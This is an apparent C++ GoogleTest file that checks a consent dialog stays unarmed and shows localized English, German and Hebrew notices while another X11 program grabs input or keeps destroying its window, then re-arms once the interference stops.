void stop_destroying_the_kept_window(Display* d) {
  auto& destroyer = kept_window_destroyer();
  XEvent stop{};
  stop.xclient.type = ClientMessage;
  stop.xclient.window = DefaultRootWindow(d);
  stop.xclient.message_type = XInternAtom(d, "_TEST_STOP_DESTROYING", False);
  stop.xclient.format = 32;
  XSendEvent(d, DefaultRootWindow(d), False, SubstructureNotifyMask, &stop);
  XSync(d, False);
  if (destroyer.thread.joinable()) destroyer.thread.join();
  destroyer.tables.reset();
}

class HeldInputTest : public InterfaceConsentTest, public ::testing::WithParamInterface<HeldInput> {
 protected:
  bool leaves_the_screen_held() const override { return GetParam().let_go == nullptr; }
};

TEST_P(HeldInputTest, AQuestionSaysAnotherProgramHoldsTheOwnersInputAndStaysUnarmedMeanwhile) {
  if (ran_alone()) return;
  const HeldInput& held = GetParam();
  if (held.composited) {
    ASSERT_NO_FATAL_FAILURE(start_compositor());
  }
  if (IsSkipped()) return;
  ASSERT_NO_FATAL_FAILURE(choose_language(held.language));
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(continue_armed()) << "the question never armed before the grab";
  EXPECT_EQ(window_.shell().dialog_notice(), "");
  Display* other = XOpenDisplay(nullptr);
  ASSERT_NE(other, nullptr);
  const bool grabbed = held.hold(other);
  XSync(other, False);
  ASSERT_TRUE(grabbed) << "the other program could not take the input";
  EXPECT_TRUE(test_support::pump_until([&] {
    return window_.shell().dialog_notice() == held.says && !window_.shell().dialog_continue_armed();
  })) << "the question never said that another program holds the input; it says \""
      << window_.shell().dialog_notice() << "\"";
  // Its new face drawn, for the screen kept to show it.
  const int drawn_when_said = question.drawn();
  EXPECT_TRUE(test_support::pump_until([&] { return question.drawn() > drawn_when_said; }))
      << "the question's face that says so was never drawn";
  test_support::pump_for(std::chrono::milliseconds(300));
  grab_screen(std::string("interface-consent-input-held-") + held.name + ".png");
  // Longer than the arming delay: a question that said so and armed all the same would show here.
  test_support::pump_for(std::chrono::milliseconds(1500));
  EXPECT_FALSE(window_.shell().dialog_continue_armed()) << "Continue armed while another program held the input";
  // Xephyr falls over when a device grabbed alone is let go (by name or with the connection): the
  // other program holds it until the display ends with the test's process (it runs alone).
  if (held.let_go == nullptr) {
    question.expect_cancelled();
    return;
  }
  held.let_go(other);
  XSync(other, False);
  EXPECT_TRUE(test_support::pump_until([&] { return window_.shell().dialog_notice().empty(); }))
      << "the notice stayed after the grab ended";
  EXPECT_TRUE(continue_armed()) << "the question never armed again once the input was the owner's";
  XCloseDisplay(other);
  question.expect_cancelled();
}

constexpr const char* input_held_en =
    "Another program is holding the mouse or keyboard, so your clicks and keys cannot reach this question.";
constexpr const char* input_held_de =
    "Ein anderes Programm hält die Maus oder die Tastatur fest, daher erreichen Ihre Klicks und Tasten diese Frage "
    "nicht.";
constexpr const char* input_held_he =
    "תוכנה אחרת מחזיקה את העכבר או את המקלדת, ולכן הלחיצות וההקשות שלך לא מגיעות לשאלה הזו.";
constexpr const char* interfered_en =
    "Another program is interfering with how this question checks the mouse and keyboard, so it cannot be "
    "confirmed while that goes on.";
constexpr const char* interfered_de =
    "Ein anderes Programm stört, wie diese Frage Maus und Tastatur prüft, daher kann sie nicht bestätigt werden, "
    "solange das anhält.";
constexpr const char* interfered_he =
    "תוכנה אחרת מפריעה לאופן שבו השאלה הזו בודקת את העכבר ואת המקלדת, ולכן אי אפשר לאשר אותה כל עוד זה נמשך.";

INSTANTIATE_TEST_SUITE_P(
    AnotherProgram, HeldInputTest,
    ::testing::Values(HeldInput{"MouseEnglish", "en", hold_the_mouse, let_go_of_the_mouse, input_held_en},
                      HeldInput{"KeyboardGerman", "de", hold_the_keyboard, let_go_of_the_keyboard, input_held_de},
                      HeldInput{"MouseHebrew", "he", hold_the_mouse, let_go_of_the_mouse, input_held_he},
                      HeldInput{"LeftButtonEnglish", "en", grab_the_left_button, let_go_of_the_left_button,
                                input_held_en},
                      HeldInput{"EnterKeyHebrew", "he", grab_the_enter_key, let_go_of_the_enter_key, input_held_he},
                      HeldInput{"MouseGermanComposited", "de", hold_the_mouse, let_go_of_the_mouse, input_held_de,
                                true},
                      HeldInput{"MouseDevicesEnglish", "en", hold_each_mouse_device, nullptr, input_held_en},
                      HeldInput{"KeyboardDevicesGerman", "de", hold_each_keyboard_device, nullptr, input_held_de},
                      HeldInput{"KeptWindowDestroyedEnglish", "en", destroy_the_kept_window_again_and_again,
                                stop_destroying_the_kept_window, interfered_en},
                      HeldInput{"KeptWindowDestroyedGerman", "de", destroy_the_kept_window_again_and_again,
                                stop_destroying_the_kept_window, interfered_de},
                      HeldInput{"KeptWindowDestroyedHebrew", "he", destroy_the_kept_window_again_and_again,
                                stop_destroying_the_kept_window, interfered_he}),
    [](const ::testing::TestParamInfo<HeldInput>& info) { return std::string(info.param.name); });

INSTANTIATE_TEST_SUITE_P(Floods, ConfirmationFloodTest,
                         ::testing::Values(ConfirmationFlood{"MadeUpEvents", send_made_up_event},
                                           ConfirmationFlood{"PropertyChanges", change_a_property}),
                         [](const ::testing::TestParamInfo<ConfirmationFlood>& info) {
                           return std::string(info.param.name);
                         });

}  // namespace
}  // namespace quelby::shell
